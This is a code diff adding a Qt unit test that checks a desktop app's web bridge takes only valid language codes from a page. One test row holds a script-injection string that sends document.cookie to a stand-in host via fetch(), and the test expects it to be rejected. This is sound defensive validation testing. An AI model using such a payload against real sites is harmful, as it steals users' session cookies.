@@ -491,6 +491,47 @@ private slots:
         QCOMPARE(bridge()->lan(), QStringLiteral("en"));
     }
 
+    // Only the interface's own codes are taken from a page; anything else is
+    // neither stored nor handed to any page.
+    void languageFromAPage_data()
+    {
+        QTest::addColumn<QString>("code");
+        QTest::addColumn<bool>("taken");
+        QTest::newRow("German") << "de" << true;
+        QTest::newRow("Traditional Chinese") << "zh-tw" << true;
+        QTest::newRow("script") << "en'); fetch('https://x.example/?c='+document.cookie); ('" << false;
+        QTest::newRow("unknown code") << "xx" << false;
+        QTest::newRow("code with a blank") << "de " << false;
+        QTest::newRow("upper case") << "DE" << false;
+    }
+
+    void languageFromAPage()
+    {
+        QFETCH(QString, code);
+        QFETCH(bool, taken);
+        notify(QStringLiteral("multi-language"), QJsonObject{{"language", "fr"}});
+        QCOMPARE(bridge()->lan(), QStringLiteral("fr"));
+        const QString homePage = QString::number(WebBridge::kHomePageId);
+
+        notify(QStringLiteral("multi-language"), QJsonObject{{"language", code}});
+        QFile lan(StoragePath::languageFilePath());
+        QVERIFY(lan.open(QIODevice::ReadOnly));
+        const Scripts sent = scripts();
+        if (taken) {
+            QCOMPARE(lan.readAll(), code.toLatin1());
+            QCOMPARE(bridge()->lan(), code);
+            QCOMPARE(LinkTranslatorManage::Instance()->currentLanguage(), code);
+            QVERIFY(sent.contains(qMakePair(WebBridge::kHomePageId,
+                                            QStringLiteral("window.gtagClientEvent('%1', 'language', 'surface')").arg(code))));
+        } else {
+            QCOMPARE(lan.readAll(), QByteArray("fr"));
+            QCOMPARE(bridge()->lan(), QStringLiteral("fr"));
+            QCOMPARE(LinkTranslatorManage::Instance()->currentLanguage(), QStringLiteral("fr"));
+            QVERIFY2(sent.isEmpty(), qPrintable(sent.value(0).second));
+        }
+        notify(QStringLiteral("multi-language"), QJsonObject{{"language", "en"}});
+    }
+
     void folders()
     {
         const QString folder = m_dir.filePath(awkwardText());
